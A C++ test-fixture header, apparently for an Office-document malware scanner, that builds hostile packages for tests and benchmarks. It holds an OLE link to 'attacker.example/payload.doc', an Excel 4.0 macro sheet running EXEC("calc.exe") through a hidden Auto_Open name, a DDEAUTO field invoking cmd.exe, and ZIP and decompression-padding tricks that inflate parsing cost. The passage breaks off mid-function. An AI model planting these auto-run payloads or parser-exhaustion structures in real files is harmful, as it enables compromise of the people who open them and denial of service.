// Packages whose structure makes a reader pay far more than their size,
// each carrying a real threat (a dropper's VBA project, an OLE object linked
// to the web, a macro sheet that starts by itself) so that the cost fixes
// can be seen to keep finding it, for the tests that pin what those fixes keep and for the
// benchmarks that measure what the packages cost:
//   - thousands of part names of one length,
//   - a workbook of thousands of auto-run names and sheets,
//   - relationships parts and macro sheets that inflate to 16 MiB each,
//   - a directory without its end record behind 650,000 empty local headers,
//   - a directory of 440,000 entries,
//   - thousands of VBA project parts,
//   - the Equation Editor object padded to megabytes,
//   - harmless embedded objects before the Equation Editor object, and
//     harmless relationships parts before a workbook's OLE link, beyond
//     what the detectors read of such parts,
//   - vbaProject relationships that all lead to one local header,
//   - a project part padded beyond the bound on what a member inflates to,
//   - project parts, each of sources or size within what one part may
//     hold, before the real one,
//   - more project parts related than are read, the dropper's among the
//     last,
//   - the content types, a relationships part or the project part padded
//     to many times what a real one holds, and relationships parts of
//     pictures by the hundred, beyond what a step reads of parts whole,
// and, beside them, an ordinary macro document with many web links, whose
// relationships part a clean writes anew.
// Nothing here depends on the test framework, so the benchmarks use it too.
#pragma once

#include <string>
#include <string_view>
#include <unordered_map>
#include <vector>

#include "tests/hostile_builder.h"
#include "tests/ole_cost_builder.h"

namespace sifter::testing {

namespace costdetail {

using hostiledetail::append;
using hostiledetail::put16;
using hostiledetail::put32;

inline Bytes text(const std::string& s) { return Bytes(s.begin(), s.end()); }

// An archive written entry by entry: local headers and data, then the
// directory, then (or not) the end record.
struct Writer {
  struct Entry {
    std::string name;
    uint16_t method = 0;
    uint32_t crc = 0, csize = 0, usize = 0, offset = 0;
  };
  Bytes bytes;
  std::vector<Entry> entries;

  void fields(const Entry& e) {
    put16(bytes, 20);  // version needed
    put16(bytes, 0);   // flags
    put16(bytes, e.method);
    put32(bytes, 0);  // time and date
    put32(bytes, e.crc);
    put32(bytes, e.csize);
    put32(bytes, e.usize);
    put16(bytes, uint32_t(e.name.size()));
    put16(bytes, 0);  // extra field
  }
  // A member with its local header, deflated (or stored when empty).
  Entry& member(const std::string& name, const Bytes& data) {
    Entry e;
    e.name = name;
    e.usize = uint32_t(data.size());
    e.crc = uint32_t(crc32(0, data.data(), uInt(data.size())));
    const Bytes packed = data.empty() ? Bytes() : RawDeflate(data);
    e.method = data.empty() ? 0 : 8;
    e.csize = uint32_t(packed.size());
    e.offset = uint32_t(bytes.size());
    put32(bytes, 0x04034b50);
    fields(e);
    append(bytes, name);
    bytes.insert(bytes.end(), packed.begin(), packed.end());
    entries.push_back(e);
    return entries.back();
  }
  // A member stored as it is (a picture that does not compress).
  Entry& stored(const std::string& name, const Bytes& data) {
    Entry e;
    e.name = name;
    e.usize = e.csize = uint32_t(data.size());
    e.crc = uint32_t(crc32(0, data.data(), uInt(data.size())));
    e.offset = uint32_t(bytes.size());
    put32(bytes, 0x04034b50);
    fields(e);
    append(bytes, name);
    bytes.insert(bytes.end(), data.begin(), data.end());
    entries.push_back(e);
    return entries.back();
  }
  // Only a local header: an empty stored member without a name that no
  // directory entry lists.
  void emptyLocalHeader() {
    put32(bytes, 0x04034b50);
    fields(Entry());
  }
  void centralEntry(const Entry& e) {
    put32(bytes, 0x02014b50);
    put16(bytes, 20);  // made by
    fields(e);
    put16(bytes, 0);  // comment length
    put16(bytes, 0);  // disk
    put16(bytes, 0);  // internal attributes
    put32(bytes, 0);  // external attributes
    put32(bytes, e.offset);
    append(bytes, e.name);
  }
  // The directory of every member, and `extra` entries more; the end
  // record unless told otherwise.
  void finish(const std::vector<Entry>& extra = {}, bool endRecord = true) {
    const uint32_t dirAt = uint32_t(bytes.size());
    for (const Entry& e : entries) centralEntry(e);
    for (const Entry& e : extra) centralEntry(e);
    if (!endRecord) return;
    const size_t count = entries.size() + extra.size();
    put32(bytes, 0x06054b50);
    put16(bytes, 0);
    put16(bytes, 0);
    put16(bytes, uint32_t(count & 0xFFFF));
    put16(bytes, uint32_t(count & 0xFFFF));
    put32(bytes, uint32_t(bytes.size() - 12 - dirAt));
    put32(bytes, dirAt);
    put16(bytes, 0);
  }
};

inline Bytes zipOf(const std::vector<ZipPart>& parts) {
  Writer w;
  for (const ZipPart& p : parts) w.member(p.name, p.data);
  w.finish();
  return w.bytes;
}

inline std::string decl() { return "<?xml version=\"1.0\" encoding=\"UTF-8\" standalone=\"yes\"?>\n"; }

// A relationships part of `count` relationships of one kind, or (with
// `size`) one of about that many bytes of one relationship repeated.
inline std::string relationshipsOf(size_t count, size_t size = 0, const std::string& first = "") {
  const std::string head =
      decl() + "<Relationships xmlns=\"http://schemas.openxmlformats.org/package/2006/relationships\">" + first;
  const std::string tail = "</Relationships>";
  const std::string one =
      "<Relationship Id=\"rId1\" Type=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships/image\" "
      "Target=\"media/image1.png\"/>";
  if (size) count = (size - head.size() - tail.size()) / one.size();
  std::string s = head;
  s.reserve(head.size() + count * one.size() + tail.size());
  for (size_t i = 0; i < count; ++i) s += one;
  return s + tail;
}

}  // namespace costdetail

// The relationship that makes OleLinkPackageParts a threat: an OLE object of
// the document linked to a web address.
inline std::string OleLinkRelationship() {
  return "<Relationship Id=\"rId5\" Type=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships/"
         "oleObject\" Target=\"http://attacker.example/payload.doc\" TargetMode=\"External\"/>";
}

// A word-processing package without macros whose document carries that
// link (the extended-attack detectors' hit); `documentRels`, when given, is
// the document's relationships part whole.
inline std::vector<ZipPart> OleLinkPackageParts(const std::string& documentRels = "") {
  using costdetail::text;
  const std::string link = OleLinkRelationship();
  const std::string types =
      costdetail::decl() +
      "<Types xmlns=\"http://schemas.openxmlformats.org/package/2006/content-types\">"
      "<Default Extension=\"rels\" ContentType=\"application/vnd.openxmlformats-package.relationships+xml\"/>"
      "<Default Extension=\"xml\" ContentType=\"application/xml\"/>"
      "<Override PartName=\"/word/document.xml\" "
      "ContentType=\"application/vnd.openxmlformats-officedocument.wordprocessingml.document.main+xml\"/></Types>";
  const std::string packageRels =
      costdetail::decl() +
      "<Relationships xmlns=\"http://schemas.openxmlformats.org/package/2006/relationships\">"
      "<Relationship Id=\"rId1\" Type=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships/"
      "officeDocument\" Target=\"word/document.xml\"/></Relationships>";
  const std::string document =
      costdetail::decl() +
      "<w:document xmlns:w=\"http://schemas.openxmlformats.org/wordprocessingml/2006/main\"><w:body>"
      "<w:p><w:r><w:t>Quarterly figures</w:t></w:r></w:p></w:body></w:document>";
  return {{"[Content_Types].xml", text(types)},
          {"_rels/.rels", text(packageRels)},
          {"word/document.xml", text(document)},
          {"word/_rels/document.xml.rels",
           text(documentRels.empty()
                    ? costdetail::decl() +
                          "<Relationships xmlns=\"http://schemas.openxmlformats.org/package/2006/relationships\">" +
                          link + "</Relationships>"
                    : documentRels)}};
}

// The OLE-link package with `names` more parts whose names all have one
// length: relationships parts of slides, each of which the extended-attack
// detectors read before the document's.
inline Bytes ManyNamesPackage(size_t names) {
  std::vector<ZipPart> parts = OleLinkPackageParts();
  const Bytes rels = costdetail::text(costdetail::relationshipsOf(1));
  for (size_t i = 0; i < names; ++i) {
    char name[64];
    std::snprintf(name, sizeof name, "ppt/slides/_rels/slide%07zu.xml.rels", i + 1);
    parts.push_back({name, rels});
  }
  return costdetail::zipOf(parts);
}

// A macro sheet of about `size` bytes of one empty row repeated.
inline Bytes MacroSheetOfSize(size_t size) {
  std::string sheet = "<xm:macrosheet xmlns:xm=\"http://schemas.microsoft.com/office/excel/2006/main\"><sheetData>";
  const std::string row = "<row r=\"1\"><c r=\"A1\"><v>0</v></c></row>";
  while (sheet.size() + row.size() + 64 < size) sheet += row;
  return costdetail::text(sheet + "</sheetData></xm:macrosheet>");
}

// The Excel 4.0 workbook's parts: content types, relationships, the
// workbook part and its relationships as given, the macro sheet, a
// worksheet, and `bombs` more macro sheets of `bombSize` bytes each.
inline std::vector<ZipPart> MacroSheetWorkbookParts(const std::string& workbook, const std::string& workbookRels,
                                                    size_t bombs, size_t bombSize) {
  using costdetail::text;
  std::string overrides =
      "<Override PartName=\"/xl/workbook.xml\" ContentType=\"application/vnd.ms-excel.sheet.macroEnabled.main+xml\"/>"
      "<Override PartName=\"/xl/macrosheets/sheet1.xml\" ContentType=\"application/vnd.ms-excel.macrosheet+xml\"/>"
      "<Override PartName=\"/xl/worksheets/sheet1.xml\" "
      "ContentType=\"application/vnd.openxmlformats-officedocument.spreadsheetml.worksheet+xml\"/>";
  for (size_t i = 0; i < bombs; ++i)
    overrides += "<Override PartName=\"/xl/macrosheets/sheet" + std::to_string(i + 2) +
                 ".xml\" ContentType=\"application/vnd.ms-excel.macrosheet+xml\"/>";
  const std::string types =
      costdetail::decl() +
      "<Types xmlns=\"http://schemas.openxmlformats.org/package/2006/content-types\">"
      "<Default Extension=\"rels\" ContentType=\"application/vnd.openxmlformats-package.relationships+xml\"/>"
      "<Default Extension=\"xml\" ContentType=\"application/xml\"/>" +
      overrides + "</Types>";
  const std::string packageRels =
      costdetail::decl() +
      "<Relationships xmlns=\"http://schemas.openxmlformats.org/package/2006/relationships\">"
      "<Relationship Id=\"rId1\" Type=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships/"
      "officeDocument\" Target=\"xl/workbook.xml\"/></Relationships>";
  const std::string ns = "xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\"";
  const std::string macroSheet =
      costdetail::decl() + "<xm:macrosheet xmlns:xm=\"http://schemas.microsoft.com/office/excel/2006/main\" " + ns +
      "><sheetData><row r=\"1\"><c r=\"A1\" t=\"str\"><f>EXEC(\"calc.exe\")</f></c></row><row r=\"2\"><c r=\"A2\" "
      "t=\"b\"><f>HALT()</f></c></row></sheetData></xm:macrosheet>";
  std::vector<ZipPart> parts = {
      {"[Content_Types].xml", text(types)},
      {"_rels/.rels", text(packageRels)},
      {"xl/workbook.xml", text(workbook)},
      {"xl/_rels/workbook.xml.rels", text(workbookRels)},
      {"xl/macrosheets/sheet1.xml", text(macroSheet)},
      {"xl/worksheets/sheet1.xml", text(costdetail::decl() + "<worksheet " + ns + "><sheetData/></worksheet>")},
  };
  if (bombs) {
    const Bytes b = MacroSheetOfSize(bombSize);
    for (size_t i = 0; i < bombs; ++i) parts.push_back({"xl/macrosheets/sheet" + std::to_string(i + 2) + ".xml", b});
  }
  return parts;
}

// That workbook as Excel writes it: the macro sheet hidden, and the
// Auto_Open name that starts it.
inline std::vector<ZipPart> AutoRunMacroSheetWorkbookParts(size_t bombs = 0, size_t bombSize = 0) {
  const std::string workbook =
      costdetail::decl() +
      "<workbook xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\" "
      "xmlns:r=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships\"><sheets>"
      "<sheet name=\"Macro1\" sheetId=\"2\" state=\"hidden\" r:id=\"rId1\"/><sheet name=\"Sheet1\" sheetId=\"1\" "
      "r:id=\"rId2\"/></sheets><definedNames><definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</definedName>"
      "</definedNames></workbook>";
  const std::string rels =
      costdetail::decl() +
      "<Relationships xmlns=\"http://schemas.openxmlformats.org/package/2006/relationships\">"
      "<Relationship Id=\"rId1\" Type=\"http://schemas.microsoft.com/office/2006/relationships/xlMacrosheet\" "
      "Target=\"macrosheets/sheet1.xml\"/>"
      "<Relationship Id=\"rId2\" Type=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships/worksheet\" "
      "Target=\"worksheets/sheet1.xml\"/></Relationships>";
  return MacroSheetWorkbookParts(workbook, rels, bombs, bombSize);
}

// The auto-run workbook with `bombs` more macro sheets of `bombSize` bytes.
inline Bytes MacroSheetBombWorkbook(size_t bombs, size_t bombSize) {
  return costdetail::zipOf(AutoRunMacroSheetWorkbookParts(bombs, bombSize));
}

// The Excel 4.0 workbook whose hidden macro sheet an Auto_Open name starts
// (the macro-sheet heuristic's hit), its workbook part holding `extra`
// hidden sheets more, each named by an auto-run name of its own and
// related as a worksheet, before the real sheet and its name.
inline Bytes AutoRunNamesWorkbook(size_t extra) {
  using costdetail::text;
  std::string sheets = "<sheets>", names = "<definedNames>", rels;
  for (size_t i = 0; i < extra; ++i) {
    const std::string n = std::to_string(i + 1);
    sheets += "<sheet name=\"S" + n + "\" sheetId=\"" + std::to_string(i + 3) + "\" state=\"hidden\" r:id=\"rId" +
              std::to_string(i + 10) + "\"/>";
    names += "<definedName name=\"_xlnm.Auto_Open\">S" + n + "!$A$1</definedName>";
    rels += "<Relationship Id=\"rId" + std::to_string(i + 10) +
            "\" Type=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships/worksheet\" "
            "Target=\"worksheets/sheet1.xml\"/>";
  }
  sheets += "<sheet name=\"Macro1\" sheetId=\"2\" state=\"hidden\" r:id=\"rId1\"/><sheet name=\"Sheet1\" sheetId=\"1\" "
            "r:id=\"rId2\"/></sheets>";
  names += "<definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</definedName></definedNames>";
  const std::string workbook =
      costdetail::decl() +
      "<workbook xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\" "
      "xmlns:r=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships\">" +
      sheets + names + "</workbook>";
  const std::string workbookRels =
      costdetail::decl() + "<Relationships xmlns=\"http://schemas.openxmlformats.org/package/2006/relationships\">" +
      rels +
      "<Relationship Id=\"rId1\" Type=\"http://schemas.microsoft.com/office/2006/relationships/xlMacrosheet\" "
      "Target=\"macrosheets/sheet1.xml\"/>"
      "<Relationship Id=\"rId2\" Type=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships/worksheet\" "
      "Target=\"worksheets/sheet1.xml\"/></Relationships>";
  return costdetail::zipOf(MacroSheetWorkbookParts(workbook, workbookRels, 0, 0));
}

// The OLE-link package with `count` relationships parts of about `size`
// bytes each: for one, the document's own, its link last; for more,
// slides' beside the document's small one.
inline Bytes LargeRelationshipsPackage(size_t count, size_t size) {
  if (count == 1) {
    std::string rels = costdetail::relationshipsOf(0, size - OleLinkRelationship().size());
    rels.insert(rels.rfind("</Relationships>"), OleLinkRelationship());
    return costdetail::zipOf(OleLinkPackageParts(rels));
  }
  std::vector<ZipPart> parts = OleLinkPackageParts();
  const Bytes big = costdetail::text(costdetail::relationshipsOf(0, size));
  for (size_t i = 0; i < count; ++i) parts.push_back({"ppt/slides/_rels/slide" + std::to_string(i + 1) + ".xml.rels", big});
  return costdetail::zipOf(parts);
}

// The Word macro package whose document relates `projects` harmless VBA
// project parts of their own before its real one, which is named
// "word/macros.bin".
inline Bytes ManyProjectPartsPackage(size_t projects) {
  std::vector<ZipPart> parts = WordMacroPackageParts(DropperSource());
  for (ZipPart& p : parts)
    if (p.name == "word/vbaProject.bin") p.name = "word/macros.bin";
  const std::string type = "http://schemas.microsoft.com/office/2006/relationships/vbaProject";
  std::string rels;
  const Bytes harmless = BuildCfb(CfbNode::Storage(
      "Root Entry",
      SimpleVbaProject({{"Module1", "Attribute VB_Name = \"Module1\"\r\nSub Totals()\r\n    x = 1\r\nEnd Sub\r\n"}})));
  for (size_t i = 0; i < projects; ++i) {
    const std::string name = "project" + std::to_string(i + 1) + ".bin";
    rels += "<Relationship Id=\"rIdP" + std::to_string(i + 1) + "\" Type=\"" + type + "\" Target=\"" + name + "\"/>";
    parts.push_back({"word/" + name, harmless});
  }
  const std::string document =
      costdetail::decl() + "<Relationships xmlns=\"http://schemas.openxmlformats.org/package/2006/relationships\">" +
      rels + "<Relationship Id=\"rId9\" Type=\"" + type + "\" Target=\"macros.bin\"/></Relationships>";
  for (ZipPart& p : parts)
    if (p.name == "word/_rels/document.xml.rels") p.data = costdetail::text(document);
  return costdetail::zipOf(parts);
}

// The Word macro package whose document relates `harmless` (at least two)
// project parts of their own, word/project1.bin and on, each `bin`, and its
// real one, word/macros.bin, next to last: a parse reads the first and the
// last target first, then the others in their order, so the real one last.
// The real one holds `padding` bytes of zeros beside its project.
inline Bytes ProjectPartsPackage(const Bytes& bin, size_t harmless, size_t padding = 0) {
  std::vector<ZipPart> parts = WordMacroPackageParts(DropperSource());
  for (ZipPart& p : parts) {
    if (p.name != "word/vbaProject.bin") continue;
    p.name = "word/macros.bin";
    if (padding) p.data = BuildCfb(TreeOf(p.data, {CfbNode::Stream("Padding", Bytes(padding, 0))}));
  }
  const std::string type = "http://schemas.microsoft.com/office/2006/relationships/vbaProject";
  std::string rels;
  for (size_t i = 1; i <= harmless; ++i) {
    const std::string name = "project" + std::to_string(i) + ".bin";
    if (i == harmless) rels += "<Relationship Id=\"rId9\" Type=\"" + type + "\" Target=\"macros.bin\"/>";
    rels += "<Relationship Id=\"rIdP" + std::to_string(i) + "\" Type=\"" + type + "\" Target=\"" + name + "\"/>";
    parts.push_back({"word/" + name, bin});
  }
  for (ZipPart& p : parts)
    if (p.name == "word/_rels/document.xml.rels")
      p.data = costdetail::text(costdetail::decl() +
                                "<Relationships xmlns=\"http://schemas.openxmlformats.org/package/2006/relationships\">" +
                                rels + "</Relationships>");
  return costdetail::zipOf(parts);
}

// A vbaProject.bin of one module of `sourceBytes` of comment lines of 16
// bytes (some 600:1 in the module stream), and `padding` bytes of zeros in
// a stream of their own.
inline Bytes CommentProjectBin(size_t sourceBytes, size_t padding = 0) {
  std::vector<CfbNode> root =
      ProjectOfStreams({{"Module1", ModuleStream(FastCompress(common::View(CommentLines(sourceBytes, 16))))}});
  if (padding) root.push_back(CfbNode::Stream("Padding", Bytes(padding, 0)));
  return BuildCfb(CfbNode::Storage("Root Entry", std::move(root)));
}

// The Word macro package behind `headers` empty local headers, its
// directory without an end record: whoever opens it walks every header to
// find the directory.
inline Bytes NoEndRecordPackage(size_t headers) {
  costdetail::Writer w;
  for (size_t i = 0; i < headers; ++i) w.emptyLocalHeader();
  for (const ZipPart& p : WordMacroPackageParts(DropperSource())) w.member(p.name, p.data);
  w.finish({}, false);
  return w.bytes;
}

// The Word macro package whose directory lists `entries` more folders,
// named "/" and without local headers.
inline Bytes ManyEntriesPackage(size_t entries) {
  costdetail::Writer w;
  for (const ZipPart& p : WordMacroPackageParts(DropperSource())) w.member(p.name, p.data);
  costdetail::Writer::Entry folder;
  folder.name = "/";
  folder.offset = 0xFFFFFF00u;
  w.finish(std::vector<costdetail::Writer::Entry>(entries, folder));
  return w.bytes;
}

// The web link of a long list of references: the document's `i`th.
inline std::string WebLinkRelationship(size_t i) {
  return "<Relationship Id=\"rIdLink" + std::to_string(i) +
         "\" Type=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships/hyperlink\" "
         "Target=\"https://example.com/reports/2026/q" +
         std::to_string(i % 4 + 1) + "/item" + std::to_string(i) + ".html\" TargetMode=\"External\"/>";
}

// An ordinary Word macro document (the dropper package) whose document has
// `links` web links besides its project, and a stored picture of
// `pictureBytes` noise when given: its relationships part grows with the
// links (150,000 of them are about 21 MiB of XML).
inline Bytes LinkedMacroDocument(size_t links, size_t pictureBytes = 0) {
  std::vector<ZipPart> parts = WordMacroPackageParts(DropperSource());
  for (ZipPart& p : parts) {
    if (p.name != "word/_rels/document.xml.rels") continue;
    std::string rels(p.data.begin(), p.data.end());
    std::string more;
    for (size_t i = 0; i < links; ++i) more += WebLinkRelationship(i);
    rels.insert(rels.rfind("</Relationships>"), more);
    p.data = costdetail::text(rels);
  }
  costdetail::Writer w;
  for (const ZipPart& p : parts) w.member(p.name, p.data);
  if (pictureBytes) {
    Bytes picture(pictureBytes);
    uint32_t x = 12;
    for (uint8_t& b : picture) {
      x = x * 1103515245u + 12345u;
      b = uint8_t(x >> 16);
    }
    w.stored("word/media/image1.bin", picture);
  }
  w.finish();
  return w.bytes;
}

// A compound file of `size` bytes at most (as an embedded object is), its
// root entry of the Equation Editor 3.0 class or of none; its stream of
// zeros, or (`noise`) with a byte of noise in every 48, which deflates about
// 40:1 as no padding of zeros does.
inline Bytes EmbeddedObject(size_t size, bool equation, bool noise = false) {
  CfbLayout layout;
  const size_t data = size > 8192 ? size - 8192 : 4096;
  Bytes stream(data, 0);
  uint32_t x = 7;
  for (size_t i = 0; noise && i + 48 <= stream.size(); i += 48) {
    x = x * 1103515245u + 12345u;
    stream[i + (x >> 8) % 48] = uint8_t(x >> 20);
  }
  Bytes object = BuildCfb(CfbNode::Storage("Root Entry", {CfbNode::Stream(equation ? "Equation Native" : "Contents",
                                                                          std::move(stream))}),
                          {}, &layout);
  if (equation) {
    const uint8_t clsid[16] = {0x02, 0xCE, 0x02, 0x00, 0x00, 0x00, 0x00, 0x00,
                               0xC0, 0x00, 0x00, 0x00, 0x00, 0x00, 0x00, 0x46};
    std::copy(clsid, clsid + 16, object.begin() + layout.EntryOffset(0) + 80);
  }
  return object;
}

// A word-processing package without macros with `harmless` embedded objects
// of about `bytesEach` bytes, then (named last, of the same size) the
// Equation Editor object.
inline Bytes EmbeddingsBeforeEquationPackage(size_t harmless, size_t bytesEach) {
  std::vector<ZipPart> parts = OleLinkPackageParts(costdetail::relationshipsOf(1));
  const Bytes plain = EmbeddedObject(bytesEach, false);
  char name[64];
  for (size_t i = 0; i < harmless; ++i) {
    std::snprintf(name, sizeof name, "word/embeddings/oleObject%03zu.bin", i + 1);
    parts.push_back({name, plain});
  }
  std::snprintf(name, sizeof name, "word/embeddings/oleObject%03zu.bin", harmless + 1);
  parts.push_back({name, EmbeddedObject(bytesEach, true)});
  return costdetail::zipOf(parts);
}

// A word-processing package without macros whose one embedded object is
// the Equation Editor object padded to `size` bytes (with noise, or zeros).
inline Bytes PaddedEquationPackage(size_t size, bool noise) {
  std::vector<ZipPart> parts = OleLinkPackageParts(costdetail::relationshipsOf(1));
  parts.push_back({"word/embeddings/oleObject1.bin", EmbeddedObject(size, true, noise)});
  return costdetail::zipOf(parts);
}

// A workbook without macros whose external links' relationships parts are
// `harmless` parts of about `bytesEach` bytes, then (named last, of the
// same size) one that links an OLE object to a web address.
inline Bytes RelationshipsBeforeLinkWorkbook(size_t harmless, size_t bytesEach) {
  using costdetail::text;
  const std::string types =
      costdetail::decl() +
      "<Types xmlns=\"http://schemas.openxmlformats.org/package/2006/content-types\">"
      "<Default Extension=\"rels\" ContentType=\"application/vnd.openxmlformats-package.relationships+xml\"/>"
      "<Default Extension=\"xml\" ContentType=\"application/xml\"/>"
      "<Override PartName=\"/xl/workbook.xml\" "
      "ContentType=\"application/vnd.openxmlformats-officedocument.spreadsheetml.sheet.main+xml\"/></Types>";
  const std::string packageRels =
      costdetail::decl() +
      "<Relationships xmlns=\"http://schemas.openxmlformats.org/package/2006/relationships\">"
      "<Relationship Id=\"rId1\" Type=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships/"
      "officeDocument\" Target=\"xl/workbook.xml\"/></Relationships>";
  const std::string workbook =
      costdetail::decl() +
      "<workbook xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\"><sheets/></workbook>";
  std::vector<ZipPart> parts = {{"[Content_Types].xml", text(types)},
                                {"_rels/.rels", text(packageRels)},
                                {"xl/workbook.xml", text(workbook)}};
  const Bytes plain = text(costdetail::relationshipsOf(0, bytesEach));
  char name[64];
  for (size_t i = 0; i < harmless; ++i) {
    std::snprintf(name, sizeof name, "xl/externalLinks/_rels/externalLink%03zu.xml.rels", i + 1);
    parts.push_back({name, plain});
  }
  std::snprintf(name, sizeof name, "xl/externalLinks/_rels/externalLink%03zu.xml.rels", harmless + 1);
  parts.push_back({name, text(costdetail::relationshipsOf(0, bytesEach, OleLinkRelationship()))});
  return costdetail::zipOf(parts);
}

// The Word macro package whose document relates `relationships` vbaProject
// parts, each under a name of its own, that are all one member: the
// directory's entries for them name the project part's one local header.
inline Bytes AliasedProjectPackage(const Bytes& vbaProjectBin, size_t relationships) {
  std::vector<ZipPart> parts = WordMacroPackageParts(DropperSource());
  size_t project = 0;
  for (size_t i = 0; i < parts.size(); ++i)
    if (parts[i].name == "word/vbaProject.bin") {
      parts[i].data = vbaProjectBin;
      project = i;
    }
  const std::string type = "http://schemas.microsoft.com/office/2006/relationships/vbaProject";
  std::string rels = "<Relationship Id=\"rId9\" Type=\"" + type + "\" Target=\"vbaProject.bin\"/>";
  std::vector<std::pair<std::string, size_t>> aliases;
  for (size_t i = 1; i < relationships; ++i) {
    const std::string name = "project" + std::to_string(i + 1) + ".bin";
    rels += "<Relationship Id=\"rIdP" + std::to_string(i + 1) + "\" Type=\"" + type + "\" Target=\"" + name + "\"/>";
    aliases.push_back({"word/" + name, project});
  }
  for (ZipPart& p : parts)
    if (p.name == "word/_rels/document.xml.rels")
      p.data = costdetail::text(costdetail::decl() +
                                "<Relationships xmlns=\"http://schemas.openxmlformats.org/package/2006/relationships\">" +
                                rels + "</Relationships>");
  return BuildZip(parts, aliases).bytes;
}

// The dropper's package whose vbaProject.bin is followed by `padding` bytes
// of zeros: a part that inflates to more than the ZIP reader's bounds allow
// (above 16 MiB, at more than 100 times its compressed size) while Office
// reads it as the project it holds.
inline Bytes PaddedProjectPackage(size_t padding) {
  std::vector<ZipPart> parts = WordMacroPackageParts(DropperSource());
  for (ZipPart& p : parts)
    if (p.name == "word/vbaProject.bin") p.data.resize(p.data.size() + padding, 0);
  return costdetail::zipOf(parts);
}

// Text of `bytes` bytes that deflate packs some 40:1 (runs of 40 to 120 of
// one letter, the letters drawn at random): a part of it larger than the
// ZIP reader's free size (16 MiB) still passes its ratio bound (100), so
// that it is read as a real part of that size would be.
inline std::string RunsOfLetters(size_t bytes, uint32_t seed = 1) {
  std::string out;
  out.reserve(bytes + 120);
  uint32_t x = seed;
  while (out.size() < bytes) {
    x = x * 1103515245u + 12345u;
    const char letter = char('a' + (x >> 16) % 26);
    x = x * 1103515245u + 12345u;
    out.append(40 + (x >> 16) % 81, letter);
  }
  out.resize(bytes);
  return out;
}

// The dropper's package with some of its parts padded, each by its
// number of bytes: an XML part ("[Content_Types].xml", "_rels/.rels",
// "word/_rels/document.xml.rels") in a comment before its root's end tag,
// the project part after its compound file; with blanks (zeros in the
// project part), which pack some 1000:1 and so pass the ZIP reader's bounds
// only within its free size (16 MiB), or (runs) with RunsOfLetters, which
// pass them at any size up to its largest (256 MiB). Office reads each
// part whole, as a real one.
inline Bytes PaddedPackage(const std::vector<std::pair<std::string, size_t>>& paddings, bool runs) {
  std::vector<ZipPart> parts = WordMacroPackageParts(DropperSource());
  for (const auto& [part, bytes] : paddings) {
    for (ZipPart& p : parts) {
      if (p.name != part) continue;
      const std::string pad = runs ? RunsOfLetters(bytes) : std::string(bytes, part == "word/vbaProject.bin" ? '\0' : ' ');
      if (part == "word/vbaProject.bin") {
        p.data.insert(p.data.end(), pad.begin(), pad.end());
        continue;
      }
      std::string text(p.data.begin(), p.data.end());
      text.insert(text.rfind(part == "[Content_Types].xml" ? "</Types>" : "</Relationships>"), "<!--" + pad + "-->");
      p.data = costdetail::text(text);
    }
  }
  return BuildZip(parts).bytes;
}

// The dropper's package with `count` relationships parts of pictures, each
// of `bytesEach` of blanks in a comment (within the ZIP reader's free
// size), that relate nothing: parts that a clean, which looks for every
// relationship to the project it removes, reads whole.
inline Bytes PictureRelationshipsPackage(size_t count, size_t bytesEach) {
  std::vector<ZipPart> parts = WordMacroPackageParts(DropperSource());
  const Bytes rels = costdetail::text(costdetail::decl() +
                                      "<Relationships xmlns=\"http://schemas.openxmlformats.org/package/2006/"
                                      "relationships\"><!--" +
                                      std::string(bytesEach, ' ') + "--></Relationships>");
  for (size_t i = 0; i < count; ++i) parts.push_back({"word/media/_rels/image" + std::to_string(i + 1) + ".png.rels", rels});
  return BuildZip(parts).bytes;
}

// The dropper's package whose document relates `count` project parts,
// harmless all but the one at `dropperAt` (counted from 1), and none at
// the usual name: the first and the last target, and the others in their
// order, up to what is read of project parts.
inline Bytes RelatedProjectPartsPackage(size_t count, size_t dropperAt) {
  std::vector<ZipPart> parts;
  for (ZipPart& p : WordMacroPackageParts(DropperSource()))
    if (p.name != "word/vbaProject.bin") parts.push_back(std::move(p));
  const std::string type = "http://schemas.microsoft.com/office/2006/relationships/vbaProject";
  const Bytes harmless = BuildCfb(CfbNode::Storage(
      "Root Entry",
      SimpleVbaProject({{"Module1", "Attribute VB_Name = \"Module1\"\r\nSub Totals()\r\n    x = 1\r\nEnd Sub\r\n"}})));
  const Bytes dropper = BuildCfb(CfbNode::Storage("Root Entry", SimpleVbaProject({{"Module1", DropperSource()}})));
  std::string rels;
  for (size_t i = 1; i <= count; ++i) {
    const std::string name = "project" + std::to_string(i) + ".bin";
    rels += "<Relationship Id=\"rIdP" + std::to_string(i) + "\" Type=\"" + type + "\" Target=\"" + name + "\"/>";
    parts.push_back({"word/" + name, i == dropperAt ? dropper : harmless});
  }
  for (ZipPart& p : parts)
    if (p.name == "word/_rels/document.xml.rels")
      p.data = costdetail::text(costdetail::decl() +
                                "<Relationships xmlns=\"http://schemas.openxmlformats.org/package/2006/relationships\">" +
                                rels + "</Relationships>");
  return BuildZip(parts).bytes;
}

// A word-processing package without macros whose main part, named by the
// package's relationship, is wd/main.xml, beside a part at the usual name
// word/document.xml: each holds `padding` blanks (or RunsOfLetters) in a
// comment, and the one `inMain` says holds a DDEAUTO field (the detector's
// hit) as well.
inline Bytes DdeFieldBesideDocumentPackage(size_t padding, bool inMain, bool runs = false) {
  using costdetail::text;
  const std::string field =
      "<w:p><w:r><w:fldChar w:fldCharType=\"begin\"/></w:r><w:r><w:instrText xml:space=\"preserve\"> DDEAUTO "
      "c:\\\\windows\\\\system32\\\\cmd.exe \"/k calc.exe\" </w:instrText></w:r><w:r><w:fldChar "
      "w:fldCharType=\"end\"/></w:r></w:p>";
  auto document = [&](bool withField) {
    return text(costdetail::decl() +
